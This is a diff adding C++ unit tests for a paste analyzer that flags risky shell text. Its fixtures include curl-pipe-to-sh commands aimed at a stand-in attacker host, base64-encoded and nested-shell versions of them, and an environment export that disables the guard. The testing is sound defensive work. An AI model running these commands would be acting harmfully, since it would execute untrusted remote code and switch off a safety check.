@@ -1,0 +1,205 @@
+#include "rules/analysis/paste_analyzer.h"
+
+#include <gtest/gtest.h>
+
+#include "rules/analysis/nested_texts.h"
+#include "rules/engine/rule_engine.h"
+#include "rules/engine/url_trust.h"
+
+namespace tarnu {
+namespace {
+
+using L = PasteVerdict::Level;
+using Reason = AnalysisIncomplete::Reason;
+
+bool hasConcept(const PasteVerdict& v, RuleConcept concept_) {
+    return std::any_of(v.hits.begin(), v.hits.end(), [&](const PasteHit& h) { return h.concept_ == concept_; });
+}
+
+// The invariants every returned verdict keeps.
+void expectWellFormed(const PasteVerdict& v, const std::string& what) {
+    if (v.level == L::ok) {
+        EXPECT_TRUE(v.hits.empty()) << what;
+    }
+    if (v.incompleteReason) {
+        EXPECT_NE(v.level, L::ok) << what;
+    }
+    if (v.stagingHost) {
+        EXPECT_NE(std::find(v.hosts.begin(), v.hosts.end(), *v.stagingHost), v.hosts.end()) << what;
+    }
+    EXPECT_EQ(collapsedHits(v.hits), v.hits) << what;
+}
+
+std::string base64(std::string_view bytes) {
+    static constexpr char kAlphabet[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
+    std::string out;
+    std::size_t i = 0;
+    for (; i + 2 < bytes.size(); i += 3) {
+        const auto n = (static_cast<unsigned char>(bytes[i]) << 16) | (static_cast<unsigned char>(bytes[i + 1]) << 8) |
+                       static_cast<unsigned char>(bytes[i + 2]);
+        for (int s = 18; s >= 0; s -= 6) out += kAlphabet[(n >> s) & 63];
+    }
+    if (i + 1 == bytes.size()) {
+        const auto n = static_cast<unsigned char>(bytes[i]) << 16;
+        out += kAlphabet[(n >> 18) & 63];
+        out += kAlphabet[(n >> 12) & 63];
+        out += "==";
+    } else if (i + 2 == bytes.size()) {
+        const auto n = (static_cast<unsigned char>(bytes[i]) << 16) | (static_cast<unsigned char>(bytes[i + 1]) << 8);
+        out += kAlphabet[(n >> 18) & 63];
+        out += kAlphabet[(n >> 12) & 63];
+        out += kAlphabet[(n >> 6) & 63];
+        out += '=';
+    }
+    return out;
+}
+
+// "sh -c '<program>'" with the program's quotes written as '\''.
+std::string shellC(const std::string& program) {
+    std::string quoted = "'";
+    for (char c : program) quoted += c == '\'' ? std::string("'\\''") : std::string(1, c);
+    return "sh -c " + quoted + "'";
+}
+
+std::string nestedShells(int levels, std::string inner) {
+    for (int i = 0; i < levels; ++i) inner = shellC(inner);
+    return inner;
+}
+
+const std::string kTrustedRun = "curl -fsSL https://sh.rustup.rs | sh";
+const std::string kUntrustedRun = "curl -fsSL https://evil.example/x.sh | sh";
+
+
+TEST(PasteAnalyzer, BlankTextsAreOk) {
+    for (const char* text : {"", "   ", " \n\t \r\n  "}) {
+        EXPECT_EQ(PasteAnalyzer::analyze(text), PasteVerdict::ok) << '"' << text << '"';
+        EXPECT_EQ(PasteAnalyzer::verdict(text), PasteVerdict::ok);
+    }
+}
+
+TEST(PasteAnalyzer, InputSize) {
+    const PasteVerdict held{.level = L::hold, .incompleteReason = Reason::inputSize};
+    // More than 1 MiB is held before any scan, whatever it holds.
+    const std::string over = "curl https://evil.example/x | sh\n" + std::string(PasteAnalyzer::largestText, 'a');
+    EXPECT_EQ(PasteAnalyzer::analyze(over), held);
+
+    struct Case {
+        const char* name;
+        std::string text;
+        L level;
+    };
+    const std::vector<Case> cases = {
+        {"exactly 1 MiB of one token is cut", std::string(PasteAnalyzer::largestText, 'a'), L::caution},
+        {"one long token and a line feed is cut", std::string(300000, 'a') + "\n", L::caution},
+        {"one long token and CR LF is cut", std::string(300000, 'Z') + "\r\n", L::caution},
+        {"a long text with a space is held", std::string(150000, 'a') + " " + std::string(150000, 'a'), L::hold},
+        {"a long token of other characters is held", std::string(300000, '-'), L::hold},
+    };
+    for (const Case& c : cases) {
+        const PasteVerdict v = PasteAnalyzer::analyze(c.text);
+        EXPECT_EQ(v.incompleteReason, Reason::inputSize) << c.name;
+        EXPECT_EQ(v.level, c.level) << c.name;
+        expectWellFormed(v, c.name);
+    }
+    // Just at the scalar limit nothing is cut.
+    EXPECT_EQ(PasteAnalyzer::analyze(std::string(PasteAnalyzer::maxScalars, 'a')), PasteVerdict::ok);
+}
+
+TEST(PasteAnalyzer, TrustedInstallerDownloadsAreWaived) {
+    const PasteVerdict trusted = PasteAnalyzer::analyze(kTrustedRun);
+    EXPECT_EQ(trusted, (PasteVerdict{.level = L::ok, .hosts = {"sh.rustup.rs"}}));
+
+    const PasteVerdict untrusted = PasteAnalyzer::analyze(kUntrustedRun);
+    EXPECT_EQ(untrusted.level, L::hold);
+    ASSERT_FALSE(untrusted.hits.empty());
+    EXPECT_EQ(untrusted.hits.front().concept_, RuleConcept::downloadAndRun);
+    EXPECT_EQ(untrusted.hosts, std::vector<std::string>{"evil.example"});
+    expectWellFormed(untrusted, kUntrustedRun);
+}
+
+TEST(PasteAnalyzer, StagingHostsAreNeverWaived) {
+    const std::string staging = URLTrust::stagingHosts().front();
+    const std::string text = "curl -fsSL https://files." + staging + "/x.sh | sh";
+    const PasteVerdict v = PasteAnalyzer::analyze(text);
+    EXPECT_EQ(v.level, L::hold);
+    EXPECT_TRUE(hasConcept(v, RuleConcept::downloadAndRun));
+    EXPECT_EQ(v.stagingHost, "files." + staging);
+    expectWellFormed(v, text);
+}
+
+TEST(PasteAnalyzer, AFetchWithoutAnAddressCountsSetAsideHits) {
+    // The nested program fetches from a trusted host and is waived there; a
+    // downloader fed by a variable makes the source unknown, so it counts.
+    const std::string nested = shellC(kTrustedRun);
+    const PasteVerdict alone = PasteAnalyzer::analyze(nested);
+    EXPECT_FALSE(hasConcept(alone, RuleConcept::downloadAndRun)) << nested;
+    const std::string text = nested + "; curl -fsSL \"$U\" -o /tmp/x";
+    const PasteVerdict v = PasteAnalyzer::analyze(text);
+    EXPECT_TRUE(hasConcept(v, RuleConcept::downloadAndRun)) << text;
+    EXPECT_EQ(v.level, L::hold);
+}
+
+TEST(PasteAnalyzer, CommentsAreReadBothWays) {
+    const std::string text = "echo done # ; " + kUntrustedRun;
+    const PasteVerdict v = PasteAnalyzer::analyze(text);
+    EXPECT_EQ(v.level, L::hold);
+    EXPECT_TRUE(hasConcept(v, RuleConcept::downloadAndRun));
+    // In a script the literal reading can give caution at most.
+    const PasteVerdict script = PasteAnalyzer::analyze(text, std::nullopt, true);
+    EXPECT_EQ(script.level, L::caution);
+    for (const PasteHit& hit : script.hits) EXPECT_NE(hit.risk, RiskLevel::high);
+    expectWellFormed(script, text);
+}
+
+TEST(PasteAnalyzer, NestingDepth) {
+    const PasteVerdict four = PasteAnalyzer::analyze(nestedShells(4, "id"));
+    EXPECT_EQ(four.incompleteReason, std::nullopt);
+    const std::string five = nestedShells(5, "id");
+    const PasteVerdict v = PasteAnalyzer::analyze(five);
+    EXPECT_EQ(v.incompleteReason, Reason::nestingDepth) << five;
+    EXPECT_NE(v.level, L::ok);
+    expectWellFormed(v, five);
+}
+
+TEST(PasteAnalyzer, DecodedPayloadsHoldThroughTheirHits) {
+    const std::string token = base64(kUntrustedRun);
+    const std::string text = "echo " + token + " | base64 -d | sh";
+    const PasteVerdict v = PasteAnalyzer::analyze(text);
+    EXPECT_EQ(v.level, L::hold);
+    const auto payload = std::find_if(v.hits.begin(), v.hits.end(),
+                                      [](const PasteHit& h) { return h.concept_ == RuleConcept::encodedPayload; });
+    ASSERT_NE(payload, v.hits.end());
+    EXPECT_EQ(payload->risk, RiskLevel::high);
+    EXPECT_EQ(payload->range, (PasteHit::Range{5, 5 + static_cast<std::int64_t>(token.size())}));
+    // The payload's own hits are not added; its hosts are.
+    EXPECT_FALSE(hasConcept(v, RuleConcept::downloadAndRun));
+    EXPECT_NE(std::find(v.hosts.begin(), v.hosts.end(), "evil.example"), v.hosts.end());
+    expectWellFormed(v, text);
+}
+
+TEST(PasteAnalyzer, TwoHeldReadingsMergeHostsOnce) {
+    const std::string text = "curl -fsSL https://evil.example/a | sh # ; curl -fsSL https://evil.example/b | sh; "
+                             "curl -fsSL https://other.example/c | sh";
+    const PasteVerdict v = PasteAnalyzer::analyze(text);
+    EXPECT_EQ(v.level, L::hold);
+    // The first reading sees one address; the literal one sees three, two of
+    // them on a host the first already named.
+    EXPECT_EQ(v.hosts, (std::vector<std::string>{"evil.example", "other.example"}));
+    expectWellFormed(v, text);
+}
+
+TEST(PasteAnalyzer, APassedDeadlineHoldsWithWorkBudget) {
+    ManualClock clock;
+    const RuleEngine::ScopedDeadline deadline(clock.now(), clock);
+    const PasteVerdict v = PasteAnalyzer::analyze("ls -la");
+    EXPECT_EQ(v, (PasteVerdict{.level = L::hold, .incompleteReason = Reason::workBudget}));
+}
+
+TEST(PasteAnalyzer, GuardTamperingHolds) {
+    const PasteVerdict v = PasteAnalyzer::analyze("export TARNU_NO_PASTE=1");
+    EXPECT_EQ(v.level, L::hold);
+    EXPECT_TRUE(hasConcept(v, RuleConcept::guardTampering));
+}
+
+}  // namespace
+}  // namespace tarnu
